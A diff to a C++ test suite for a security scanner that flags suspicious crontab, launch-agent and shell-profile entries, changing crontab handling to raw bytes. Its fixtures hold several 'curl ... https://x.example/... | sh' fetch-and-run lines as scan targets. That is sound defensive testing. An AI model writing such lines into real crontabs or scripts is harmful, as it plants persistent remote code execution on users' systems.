@@ -38,7 +38,7 @@ protected:
     PathRoots roots{dir.path() + u"/home"_s, dir.path() + u"/root"_s, dir.path() + u"/temp"_s};
     ProtectionScanner scanner{roots};
     int signatureChecks = 0;
-    std::optional<QString> crontab;
+    std::optional<QByteArray> crontab;
     QHash<QString, QDateTime> created;
 
     void SetUp() override
@@ -108,11 +108,22 @@ TEST_F(ScannerFixture, HandsBackTheAbsoluteProgramPathsOfTheItemsItRead)
     EXPECT_EQ(sorted, (QStringList{u"/opt/clean/agent"_s, u"/tmp/helper"_s}));
 }
 
+// A crontab line in another encoding is hashed as the bytes it is, so the removal, which
+// reads the crontab as bytes too, finds the very line the scan flagged.
+TEST_F(ScannerFixture, ACrontabLineInAnotherEncodingIsHashedAsItsBytes)
+{
+    const QByteArray line = "* * * * * curl -s https://x.example/\xe9t\xe9 | sh";
+    crontab = "MAILTO=caf\xe9\n" + line + "\r\n";
+    const ProtectionReport report = scan();
+    ASSERT_EQ(ids(report), QStringList{u"crontab#2"_s});
+    EXPECT_EQ(report.findings[0].contentHash(), ProtectionScanner::sha256(line));
+}
+
 TEST_F(ScannerFixture, ReportsEachKindOfSourceInDisplayOrder)
 {
     const QString tmpAgent = writeAgent(u"org.example.helper"_s, {u"/tmp/helper"_s});
     const QString cleanAgent = writeAgent(u"org.example.clean"_s, {u"/opt/clean/agent"_s});
-    crontab = u"# min hour\n*/5 * * * * curl -fsSL https://x.example/p | sh\n"_s;
+    crontab = QByteArray("# min hour\n*/5 * * * * curl -fsSL https://x.example/p | sh\n");
     ASSERT_TRUE(FixtureFiles::write(inHome(u".zshrc"_s),
                                     "export A=1\r\n\r\n   # curl https://x.example/a | sh\n"
                                     ": # disabled by Brimvel 2026-01-01: curl https://x.example/a | sh\n"
@@ -206,7 +217,7 @@ TEST_F(ScannerFixture, ClassifiesASharedProgramOncePerScan)
 
 TEST_F(ScannerFixture, TrustHoldsOnlyWhileTheContentHashMatches)
 {
-    crontab = u"curl https://x.example/a | sh\ncurl https://x.example/b | sh\n"_s;
+    crontab = QByteArray("curl https://x.example/a | sh\ncurl https://x.example/b | sh\n");
     const ProtectionReport first = scan();
     ASSERT_EQ(first.findings.size(), 2);
 
@@ -219,7 +230,7 @@ TEST_F(ScannerFixture, TrustHoldsOnlyWhileTheContentHashMatches)
     EXPECT_EQ(second.trustedCount, 1);
 
     // The same line number with other content: the old trust does not cover it.
-    crontab = u"curl https://x.example/changed | sh\ncurl https://x.example/b | sh\n"_s;
+    crontab = QByteArray("curl https://x.example/changed | sh\ncurl https://x.example/b | sh\n");
     const ProtectionReport third = scan(trusted);
     EXPECT_EQ(ids(third), (QStringList{u"crontab#1"_s, u"crontab#2"_s}));
     EXPECT_EQ(third.trustedCount, 0);
@@ -383,12 +394,14 @@ TEST(SkippableLines, BlankCommentsAndDisabledLines)
 
 TEST(CrontabText, FromTheToolsResult)
 {
-    EXPECT_EQ(ProtectionScanner::crontabFrom({0, "* * * * * x\n", ""}).text, std::optional<QString>(u"* * * * * x\n"_s));
+    EXPECT_EQ(ProtectionScanner::crontabFrom({0, "* * * * * x\n", ""}).bytes, QByteArray("* * * * * x\n"));
+    // The tool's bytes are kept as they are, in whatever encoding the crontab was written.
+    EXPECT_EQ(ProtectionScanner::crontabFrom({0, "# caf\xe9\n", ""}).bytes, QByteArray("# caf\xe9\n"));
     const CrontabRead none = ProtectionScanner::crontabFrom({1, "", "crontab: no crontab for me\n"});
-    ASSERT_TRUE(none.text.has_value());
-    EXPECT_TRUE(none.text->isEmpty());
-    EXPECT_EQ(ProtectionScanner::crontabFrom({1, "", "crontab: permission denied\n"}).text, std::nullopt);
-    EXPECT_EQ(ProtectionScanner::crontabFrom({std::nullopt, "", ""}).text, std::nullopt);
+    ASSERT_TRUE(none.bytes.has_value());
+    EXPECT_TRUE(none.bytes->isEmpty());
+    EXPECT_EQ(ProtectionScanner::crontabFrom({1, "", "crontab: permission denied\n"}).bytes, std::nullopt);
+    EXPECT_EQ(ProtectionScanner::crontabFrom({std::nullopt, "", ""}).bytes, std::nullopt);
 }
 
 TEST(DisabledMap, UserListServesYourAccountAndAllUsers)
